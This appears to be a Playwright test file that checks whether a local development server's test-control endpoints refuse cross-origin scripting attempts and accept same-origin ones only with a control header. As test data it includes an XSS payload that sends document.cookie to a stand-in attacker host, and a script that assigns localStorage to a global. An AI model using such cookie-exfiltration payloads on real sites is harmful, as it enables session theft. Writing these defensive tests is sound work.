import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { CONTROL_HEADER } from '../dev/server.mjs';
import { expect, test } from './fixtures';

// A page from another loopback port, as any site the user visits could be.
let other: Server;
let otherUrl: string;

test.beforeAll(async () => {
  other = createServer((_req, res) => {
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
    res.end('<!doctype html><title>another site</title>');
  });
  await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
  otherUrl = `http://127.0.0.1:${(other.address() as AddressInfo).port}/`;
});

test.afterAll(async () => {
  await new Promise((resolve) => other.close(resolve));
});

/** Runs the page's attempts on the controls; each ends "answered <status>" or "failed". */
function attempt(page: import('@playwright/test').Page, target: string, withHeader: boolean) {
  return page.evaluate(
    async ({ target, header, withHeader }) => {
      const injected = JSON.stringify({
        path: '/api/echo',
        body: '<script>fetch("//attacker.example/?" + document.cookie)</script>',
        headers: { 'content-type': 'text/html' },
        times: 99,
      });
      const tries: [string, RequestInit][] = [
        ['/__test/script', { method: 'POST', body: injected }],
        ['/__test/script', { method: 'POST', body: injected, mode: 'no-cors' }],
        ['/__test/application', { method: 'PUT', body: 'window.stolen = localStorage;' }],
        ['/__test/application', { method: 'PUT', body: 'window.stolen = 1;', mode: 'no-cors' }],
      ];
      const outcomes: string[] = [];
      for (const [path, init] of tries) {
        const headers: Record<string, string> = withHeader ? { [header]: '1' } : {};
        try {
          const res = await fetch(target + path, {
            ...init,
            headers: { 'content-type': 'text/plain', ...headers },
          });
          outcomes.push('answered ' + res.status);
        } catch {
          outcomes.push('failed');
        }
      }
      return outcomes;
    },
    { target, header: CONTROL_HEADER, withHeader },
  );
}

test.describe('fake server test controls', () => {
  test('a page on another port cannot script the server or replace its settings', async ({
    page,
    server,
  }) => {
    const settings = await (await fetch(server.url + '/config/application.js')).text();
    const refusals: number[] = [];
    page.on('response', (res) => {
      if (res.url().includes('/__test/')) refusals.push(res.status());
    });
    await page.goto(otherUrl);

    // Without the header a simple POST goes out and the server refuses it; with it, the preflight is
    // refused and nothing follows, and a no-cors request goes out without the header. A PUT cannot go
    // without a preflight at all.
    const outcomes = ['failed', 'answered 0', 'failed', 'failed'];
    expect(await attempt(page, server.url, false)).toEqual(outcomes);
    expect(await attempt(page, server.url, true)).toEqual(outcomes);
    expect(refusals.length).toBeGreaterThan(0);
    expect(refusals.every((status) => status === 403)).toBe(true);

    expect(await (await fetch(server.url + '/config/application.js')).text()).toBe(settings);
    const echo = await fetch(server.url + '/api/echo', { method: 'POST', body: 'plain' });
    expect([echo.headers.get('content-type'), await echo.text()]).toEqual([
      'text/plain; charset=utf-8',
      'plain',
    ]);
  });

  test("a page of the server's own origin scripts it only with the header", async ({ page, server }) => {
    await page.goto(server.url + '/api/echo');
    const statuses = await page.evaluate(async (header) => {
      const script = (headers: Record<string, string>, body: string) =>
        fetch('/__test/script', {
          method: 'POST',
          headers,
          body: JSON.stringify({ path: '/api/echo', method: 'POST', body }),
        }).then((res) => res.status);
      return [await script({}, 'without'), await script({ [header]: '1' }, 'with')];
    }, CONTROL_HEADER);
    expect(statuses).toEqual([403, 200]);
    expect(await (await fetch(server.url + '/api/echo', { method: 'POST', body: 'plain' })).text()).toBe(
      'with',
    );
  });
});
